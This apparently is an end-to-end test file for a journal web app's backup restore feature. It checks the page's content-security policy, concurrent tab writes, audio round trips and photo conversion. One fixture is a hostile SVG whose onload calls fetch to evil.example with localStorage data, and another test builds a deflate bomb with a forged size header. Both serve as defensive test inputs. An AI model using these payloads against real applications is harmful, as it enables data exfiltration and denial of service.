// Restores a parent must be able to trust: a memory saved in another tab while a replace runs is
// kept, hostile media never enter, the page's policy holds, crafted archives are refused without
// freezing the page, and a recording made by the browser's own recorder survives a backup.
import assert from 'node:assert/strict';
import { Buffer } from 'node:buffer';
import { writeFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { join } from 'node:path';

import { strFromU8, strToU8, unzipSync, Zip, ZipDeflate, zipSync } from 'fflate';

import { scratchFolder } from '../scripts/scratch-folder.mjs';
import { eventually, settingsText, test } from './harness.mjs';
import { readJournalRecords } from './journal-records.mjs';

/**
 * Loaded through require, which an ES module has to create for itself.
 */
const sharp = createRequire(import.meta.url)('sharp');
const SETTINGS_KEY = 'tilvo.settings.v1';
/**
 * The number fills the last group, so mediaId(7) ends in 000000000007. The fixed 4 and 8 give the
 * id the shape of a version 4 UUID.
 */
const mediaId = (n) => `media:00000000-0000-4000-8000-${String(n).padStart(12, '0')}`;
/**
 * The given fields are spread last, so they replace the defaults.
 */
const memory = (id, fields = {}) => ({
  id,
  type: 'marco',
  dateISO: '2024-05-10',
  title: `Lembrança ${id}`,
  tags: [],
  photos: [],
  createdAt: 1700000000000,
  ...fields,
});

/** An archive of format 2 from its parts, written to a file a chooser can take. */
function archiveFile(name, { items = [], media = [], files = {} }) {
  const zip = zipSync({
    'manifest.json': strToU8(
      JSON.stringify({ format: 2, app: 'tilvo', appVersion: '1', createdAt: '', media }),
    ),
    'journal.json': strToU8('{"items":[],"seeded":true}'),
    'records/memories.jsonl': strToU8(items.map((i) => JSON.stringify(i)).join('\n')),
    ...files,
  });
  const path = join(scratchFolder('tilvo-archive-'), name);
  writeFileSync(path, zip);
  return path;
}

async function press(page, testID) {
  const control = page.getByTestId(testID);
  await control.scrollIntoViewIfNeeded();
  await control.click();
}

async function choose(page, path) {
  // The wait has to be set up before the press, or the chooser could open with nobody listening;
  // Promise.all starts both in that order.
  const [chooser] = await Promise.all([
    page.waitForEvent('filechooser'),
    press(page, 'seus-dados-restaurar'),
  ]);
  await chooser.setFiles(path);
}

/** Watches the page's long tasks from its first script on; `longest()` reads the longest since. */
async function watchLongTasks(context) {
  // An init script runs only in documents loaded after it was added, so this must be called before
  // the test opens the page.
  await context.addInitScript(() => {
    window.__longest = 0;
    // The browser reports only tasks longer than 50 ms, so a figure of 0 means there was none that
    // long.
    new PerformanceObserver((list) => {
      for (const e of list.getEntries()) window.__longest = Math.max(window.__longest, e.duration);
    }).observe({ type: 'longtask' });
  });
  return {
    reset: (page) => page.evaluate(() => (window.__longest = 0)),
    longest: (page) => page.evaluate(() => window.__longest),
  };
}

const mediaIds = (page) =>
  page.evaluate(
    () =>
      new Promise((resolve, reject) => {
        // Opens at whatever version exists, so it can read the database without knowing how the
        // app upgraded it.
        const open = indexedDB.open('tilvo-media');
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const db = open.result;
          // A database without this store is read as holding no media; asking for a transaction on
          // a missing store would throw.
          if (!db.objectStoreNames.contains('entries')) return resolve([]);
          const keys = db.transaction('entries').objectStore('entries').getAllKeys();
          keys.onsuccess = () => {
            // An open connection would hold up a later upgrade or deletion of the database.
            db.close();
            resolve(keys.result.sort());
          };
        };
      }),
  );

/** Puts photos straight into the browser's media store, as kept at `at`. */
const keepMedia = (page, ids, at) =>
  page.evaluate(
    ([list, when]) =>
      new Promise((resolve, reject) => {
        const open = indexedDB.open('tilvo-media', 1);
        // Runs only when the database does not exist yet, as when a test adds photos before the
        // app's first load. On a later call the stores are already there and this is skipped.
        open.onupgradeneeded = () => {
          open.result.createObjectStore('entries', { keyPath: 'id' });
          open.result.createObjectStore('blobs');
        };
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const db = open.result;
          // One transaction spans both stores, so an entry never appears without its bytes.
          const tx = db.transaction(['entries', 'blobs'], 'readwrite');
          for (const id of list) {
            // The bytes are stored under the id with #full added, and the size of 3 in the entry
            // matches the three bytes here.
            tx.objectStore('blobs').put(new Uint8Array([1, 2, 3]).buffer, `${id}#full`);
            const entry = { id, kind: 'photo', mime: 'image/jpeg', size: 3, hasThumb: false };
            tx.objectStore('entries').put({ ...entry, createdAt: when });
          }
          tx.oncomplete = () => {
            db.close();
            resolve();
          };
        };
      }),
    [ids, at],
  );

test('the page has a strict content-security policy: an inline script does not run', async ({
  page,
  context,
  baseURL,
  seed,
  goto,
}) => {
  await seed({ [SETTINGS_KEY]: settingsText() });
  await goto('/');
  await page.getByTestId('nova').waitFor();
  // A missing policy reads as empty text, so the checks below fail with their own message instead
  // of throwing on null.
  const policy = await page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? '',
  );
  for (const part of [
    "script-src 'self'",
    "object-src 'none'",
    "base-uri 'none'",
    "img-src 'self' blob: data:",
    "media-src 'self' blob: data:",
    "worker-src 'self'",
  ]) {
    // Each part is matched as written, so a directive with the same sources in another order would
    // fail too.
    assert.ok(policy.includes(part), `the policy lacks ${part}: ${policy}`);
  }
  // On a page of its own: the browser reports the refused script on the console, as it should.
  const probe = await context.newPage();
  await probe.goto(`${baseURL}/`);
  const ran = await probe.evaluate(async () => {
    // The listener is in place before the script is added, because the event is sent once and
    // would otherwise be missed.
    const seen = new Promise((resolve) =>
      document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), {
        once: true,
      }),
    );
    // An inline script added this way would run on insertion if it were allowed, so __ran tells
    // whether the policy stopped it.
    const script = document.createElement('script');
    script.textContent = 'window.__ran = true';
    document.body.append(script);
    return { directive: await seen, ran: window.__ran === true };
  });
  // The policy names script-src, but for a script element the browser reports the narrower
  // script-src-elem.
  assert.deepEqual(ran, { directive: 'script-src-elem', ran: false });
  await probe.close();
});

test('an archive whose photo is SVG with a script: the photo is refused and listed, the rest merged', async ({
  page,
  seed,
  goto,
}) => {
  await seed({ [SETTINGS_KEY]: settingsText() });
  // The image carries script in two forms, an onload handler and a script element, and is listed
  // under its true type, image/svg+xml.
  const svg = strToU8(
    '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/\'+localStorage.length)"><script>alert(1)</script></svg>',
  );
  // One memory names the refused photo and one has none, so the count of two added shows that
  // losing a photo does not lose its memory.
  const path = archiveFile('svg.zip', {
    items: [memory('com-svg', { photos: [mediaId(1)] }), memory('sem-foto')],
    media: [{ id: mediaId(1), kind: 'photo', mime: 'image/svg+xml', thumb: false }],
    files: { [`media/${mediaId(1)}`]: svg },
  });
  await goto('/ajustes');
  await choose(page, path);
  // The refusal is announced before the merge is chosen, and the message after the merge repeats
  // it.
  await page.getByText('1 foto não pôde ser lida: o tipo do arquivo não é aceito.').waitFor();
  await press(page, 'seus-dados-juntar');
  await page
    .getByText(
      '2 lembranças adicionadas ao diário. 1 foto não pôde ser lida; o resto foi restaurado.',
    )
    .waitFor();
  // Nothing at all may have reached the media store, not even an entry without bytes.
  assert.deepEqual(await mediaIds(page), []);
  const journal = await readJournalRecords(page);
  assert.ok(journal.records.some((r) => r.id === 'com-svg'));
});

test('a memory saved in another tab while a replace runs is kept, written after it', async ({
  page,
  context,
  seed,
  goto,
  baseURL,
}) => {
  await seed({ [SETTINGS_KEY]: settingsText() });
  // Four thousand memories with 200-character notes make the replace long enough for another tab
  // to act during it.
  const items = Array.from({ length: 4000 }, (_, i) =>
    memory(`arquivo-${i}`, { note: 'x'.repeat(200) }),
  );
  const path = archiveFile('grande.zip', { items });
  // The second tab is loaded before the replace starts, so its save needs only a few clicks once
  // the lock is held.
  const other = await context.newPage();
  await other.goto(`${baseURL}/`);
  await other.getByTestId('nova').waitFor();
  await goto('/ajustes');
  await choose(page, path);
  await page.getByTestId('seus-dados-escolha').waitFor();
  // Slowed down, so the other tab's save falls inside the replace.
  const cdp = await context.newCDPSession(page);
  await cdp.send('Emulation.setCPUThrottlingRate', { rate: 8 });
  await press(page, 'seus-dados-substituir');
  await press(page, 'seus-dados-substituir-sim');
  // Locks are shared by the tabs of an origin, so the other tab can see the one held here. The
  // short interval of 10 ms keeps the poll from stepping over the time it is held.
  await eventually(
    () =>
      other.evaluate(async () =>
        (await navigator.locks.query()).held.some(
          (l) => l.name === 'tilvo.records.write' && l.mode === 'exclusive',
        ),
      ),
    { interval: 10, message: 'the replace never held the write lock' },
  );
  // The save is made while the replace holds the write lock, so it has to land after it. Written
  // before, it would be wiped with the old journal.
  await other.getByTestId('nova').click();
  await other.getByTestId('editor-title').fill('Salva durante a troca');
  await other.getByTestId('editor-save').click();
  await page.getByText('O diário agora é o do arquivo.').waitFor({ timeout: 60000 });
  await cdp.send('Emulation.setCPUThrottlingRate', { rate: 1 });
  // The other tab's write may still be on its way when the replace reports its end, so the journal
  // is read until the title turns up.
  const stored = await eventually(async () => {
    const journal = await readJournalRecords(page);
    return journal?.records.some((r) => r.title === 'Salva durante a troca') ? journal : null;
  });
  // 4000 from the archive and the one saved meanwhile make 4001; fewer would mean one side
  // overwrote the other.
  assert.equal(stored.records.length, items.length + 1);
  await other.close();
});

/** A deflated entry of `size` zeros, made in slices so the test never holds it whole. */
function zerosEntry(name, size) {
  const chunks = [];
  const zip = new Zip((err, chunk) => {
    if (err) throw err;
    chunks.push(chunk);
  });
  const entry = new ZipDeflate(name, { level: 9 });
  zip.add(entry);
  const slice = new Uint8Array(8 * 1024 * 1024);
  // The same 8 MiB slice is pushed over and over, and the last push is flagged as final. For 200
  // MiB that is 25 pushes, the last starting at 192 MiB. A size that is not a multiple of 8 MiB
  // would be rounded up.
  for (let at = 0; at < size; at += slice.length) entry.push(slice, at + slice.length >= size);
  // The zip is handed back unfinished so the caller can add entries; chunks is complete only after
  // the caller has called end().
  return { zip, chunks };
}

test('crafted archives are refused without freezing the page: a deflate bomb and a huge journal', async ({
  page,
  context,
  seed,
  goto,
}) => {
  // Set up before the first goto, since the observer reaches only pages loaded from then on.
  const tasks = await watchLongTasks(context);
  await seed({ [SETTINGS_KEY]: settingsText() });
  // A photo that packs to about 200 KB and unpacks to 200 MiB, saying it holds 1 MB.
  const bomb = zerosEntry(`media/${mediaId(1)}`, 200 * 1024 * 1024);
  for (const [name, text] of [
    [
      'manifest.json',
      JSON.stringify({
        format: 2,
        app: 'tilvo',
        media: [{ id: mediaId(1), kind: 'photo', mime: 'image/jpeg', thumb: false }],
      }),
    ],
    ['journal.json', '{"items":[],"seeded":true}'],
  ]) {
    const entry = new ZipDeflate(name);
    // An entry has to be added to the zip before data is pushed into it, because adding it
    // connects its output.
    bomb.zip.add(entry);
    entry.push(strToU8(text), true);
  }
  // Writes the central directory, which the patch below looks for.
  bomb.zip.end();
  const bombBytes = Buffer.concat(bomb.chunks);
  // Declares 1 MB in the central directory: the reader must stop once it passes that.
  const dir = bombBytes.lastIndexOf(Buffer.from(`media/${mediaId(1)}`));
  // The central directory comes after all entry data, so the last occurrence of the name lies in
  // it. Searching backwards from there for the signature PK 1 2 finds the start of that file's
  // record.
  const record = bombBytes.lastIndexOf(Buffer.from([0x50, 0x4b, 1, 2]), dir);
  // Offset 24 of a central directory record is the unpacked size, four bytes with the lowest
  // first. It now says 1,048,576 while the data unpacks to 209,715,200.
  bombBytes.writeUInt32LE(1024 * 1024, record + 24);
  const bombPath = join(scratchFolder('tilvo-archive-'), 'bomba.zip');
  writeFileSync(bombPath, bombBytes);

  // A journal of whitespace that says so: 400 MB, over the journal's cap.
  const huge = zerosEntry('journal.json', 400 * 1024 * 1024);
  const manifest = new ZipDeflate('manifest.json');
  huge.zip.add(manifest);
  manifest.push(strToU8(JSON.stringify({ format: 2, app: 'tilvo', media: [] })), true);
  huge.zip.end();
  const hugePath = join(scratchFolder('tilvo-archive-'), 'enorme.zip');
  writeFileSync(hugePath, Buffer.concat(huge.chunks));

  await goto('/ajustes');
  await page.getByTestId('seus-dados-exportar').waitFor();
  const figures = {};
  for (const [label, path, text] of [
    ['bomb', bombPath, 'O arquivo está incompleto ou danificado.'],
    ['huge journal', hugePath, 'Este arquivo é grande demais para ser restaurado.'],
  ]) {
    // Clears what loading the page and the previous archive left behind, so each figure belongs to
    // one archive.
    await tasks.reset(page);
    await choose(page, path);
    // Tied only to the start of the message, so more text may follow it.
    await page.getByText(new RegExp(`^${text}`)).waitFor({ timeout: 60000 });
    figures[label] = await tasks.longest(page);
  }
  for (const [label, ms] of Object.entries(figures)) {
    // Both archives have been refused by now, and the label in the message tells which of them
    // held the page up.
    assert.ok(ms < 100, `the ${label} ran a task of ${ms} ms`);
  }
});

test('a recording made by the browser (audio/webm;codecs=opus) goes out in a backup and comes back playable', async ({
  page,
  context,
  baseURL,
  seed,
  goto,
}) => {
  // Granted beforehand, because a permission prompt would leave the recording waiting for an
  // answer.
  await context.grantPermissions(['microphone'], { origin: baseURL });
  await seed({ [SETTINGS_KEY]: settingsText() });
  await goto('/');
  await page.getByTestId('nova').click();
  await page.getByTestId('editor-type-audio').click();
  await page.getByTestId('editor-record').click();
  // Waits for a full second on the counter, so the recording has a length that can be checked
  // after the restore.
  await eventually(
    async () => (await page.getByTestId('recorder-elapsed').textContent()) === 'Gravando 0:01',
  );
  await page.getByTestId('recorder-stop').click();
  await page.getByTestId('recorder-keep').click();
  await page.getByTestId('editor-recording').waitFor();
  await page.getByTestId('editor-title').fill('Risada gravada');
  await page.getByTestId('editor-save').click();
  await page.getByTestId('editor-sheet').waitFor({ state: 'detached' });
  // The null keeps the poll going until exactly one media id is stored; that id is what the backup
  // and the restore are compared with.
  const [audioId] = await eventually(async () => {
    const ids = await mediaIds(page);
    return ids.length === 1 ? ids : null;
  });

  await goto('/ajustes');
  // As with the chooser, the wait for the download begins before the press that causes it.
  const [file] = await Promise.all([
    page.waitForEvent('download'),
    press(page, 'seus-dados-exportar'),
  ]);
  const zipPath = join(scratchFolder('tilvo-dl-'), 'tilvo.zip');
  await file.saveAs(zipPath);
  const { readFileSync } = await import('node:fs');
  const entries = unzipSync(new Uint8Array(readFileSync(zipPath)));
  const listed = JSON.parse(strFromU8(entries['manifest.json'])).media;
  // The type must keep its codecs part, so what the archive says is what the recorder gave.
  assert.deepEqual(
    listed.map((m) => [m.id, m.kind, m.mime]),
    [[audioId, 'audio', 'audio/webm;codecs=opus']],
  );

  // Empties the origin completely, so the recording found later can only have come from the
  // archive.
  await page.evaluate(async () => {
    localStorage.clear();
    for (const db of await indexedDB.databases()) {
      await new Promise((done) => {
        const request = indexedDB.deleteDatabase(db.name);
        // A blocked deletion counts as done as well: the page may still hold the database open,
        // and the deletion goes through once that connection closes.
        request.onsuccess = request.onerror = request.onblocked = done;
      });
    }
  });
  await seed({ [SETTINGS_KEY]: settingsText() });
  await goto('/ajustes');
  await choose(page, zipPath);
  await page.getByText(/ · 0 fotos · 1 gravação$/).waitFor();
  await press(page, 'seus-dados-substituir');
  await press(page, 'seus-dados-substituir-sim');
  await page.getByText('O diário agora é o do arquivo.').waitFor();
  // The restored recording keeps its id, so the memory that names it still finds it.
  assert.deepEqual(await mediaIds(page), [audioId]);

  await goto('/');
  await page.getByPlaceholder(/Buscar/).fill('Risada gravada');
  await page.getByText('Risada gravada', { exact: true }).first().click();
  const time = page.getByTestId('detail-audio-time');
  // Before playing, the field shows the length alone, 0:01 or 0:02 for a recording stopped just
  // after its first second.
  await eventually(async () => /^0:0[12]$/.test((await time.textContent()) ?? ''), {
    message: 'the restored recording has no length',
  });
  await page.getByTestId('detail-play').click();
  // Once playing it shows position and length, such as 0:00 / 0:01, so the changed form shows that
  // the player took the file.
  await eventually(async () => /^0:0\d \/ 0:0\d$/.test((await time.textContent()) ?? ''), {
    message: 'the restored recording does not play',
  });
});

test("a memory deleted in one tab keeps its old photo through another tab's start, so its undo brings both back", async ({
  page,
  context,
  baseURL,
  seed,
  goto,
}) => {
  const photo = mediaId(7);
  const orphan = mediaId(8);
  // The memory is seeded through the tilvo.memories.v2 entry and names the photo, which is put
  // into the media store separately.
  await seed({
    [SETTINGS_KEY]: settingsText(),
    'tilvo.memories.v2': JSON.stringify({
      items: [memory('praia', { title: 'Dia de praia', photos: [photo] })],
      seeded: true,
    }),
  });
  // Kept two days ago, past what a start sweep spares.
  const twoDaysAgo = Date.now() - 2 * 86400000;
  // Stored before the first load, so the app finds the photo's bytes when it starts.
  await keepMedia(page, [photo], twoDaysAgo);
  await goto('/');
  await page.getByText('Dia de praia', { exact: true }).first().click();
  await page.getByTestId('detail-sheet').waitFor();
  await page.getByText('Apagar lembrança', { exact: true }).click();
  await page.getByTestId('undo-toast').waitFor();

  // The second tab's start sweep has run once this orphan, named by nothing, is freed.
  await keepMedia(page, [orphan], twoDaysAgo);
  const other = await context.newPage();
  await other.goto(`${baseURL}/`);
  // The orphan is as old as the photo, so its disappearance proves the sweep ran and would have
  // taken the photo too. Checking the photo without this wait could pass merely by looking too
  // early.
  await eventually(async () => !(await mediaIds(page)).includes(orphan), {
    message: "the second tab's start sweep never ran",
  });
  assert.deepEqual(await mediaIds(page), [photo]);

  await page.getByTestId('undo-toast-desfazer').click();
  await page.getByText('Dia de praia', { exact: true }).first().waitFor();
  // Checked again after the undo, since a memory brought back without its photo would be only half
  // restored.
  assert.deepEqual(await mediaIds(page), [photo]);
  await other.close();
});

test('a PNG photo from an archive is kept as JPEG with a thumbnail, as a picked photo is', async ({
  page,
  seed,
  goto,
}) => {
  await seed({ [SETTINGS_KEY]: settingsText() });
  // A plain 3000 by 1000 image in one colour, encoded as a real PNG so the page has something to
  // decode.
  const png = await sharp({
    create: { width: 3000, height: 1000, channels: 3, background: { r: 20, g: 120, b: 220 } },
  })
    .png()
    .toBuffer();
  // The archive says it has no thumbnail, so the one found below must have been made during the
  // restore.
  const path = archiveFile('png.zip', {
    items: [memory('png', { title: 'Em PNG', photos: [mediaId(3)] })],
    media: [{ id: mediaId(3), kind: 'photo', mime: 'image/png', thumb: false }],
    files: { [`media/${mediaId(3)}`]: new Uint8Array(png) },
  });
  await goto('/ajustes');
  await choose(page, path);
  await press(page, 'seus-dados-juntar');
  await page.getByText('1 lembrança adicionada ao diário.').waitFor();
  const kept = await page.evaluate(
    (id) =>
      new Promise((resolve) => {
        const open = indexedDB.open('tilvo-media');
        open.onsuccess = () => {
          const tx = open.result.transaction(['entries', 'blobs']);
          const entry = tx.objectStore('entries').get(id);
          const full = tx.objectStore('blobs').get(`${id}#full`);
          const thumb = tx.objectStore('blobs').get(`${id}#thumb`);
          // All three reads belong to one transaction, so their results are ready together when it
          // completes.
          tx.oncomplete = () => {
            // A JPEG starts with the bytes FF D8, so this checks the stored data itself and not
            // only the type written beside it.
            const head = [...new Uint8Array(full.result).slice(0, 2)];
            // A missing thumbnail gives undefined, and undefined > 0 is false, so the comparison
            // below fails plainly instead of throwing here.
            resolve({ mime: entry.result.mime, head, thumb: thumb.result?.byteLength > 0 });
            open.result.close();
          };
        };
      }),
    mediaId(3),
  );
  assert.deepEqual(kept, { mime: 'image/jpeg', head: [0xff, 0xd8], thumb: true });
});
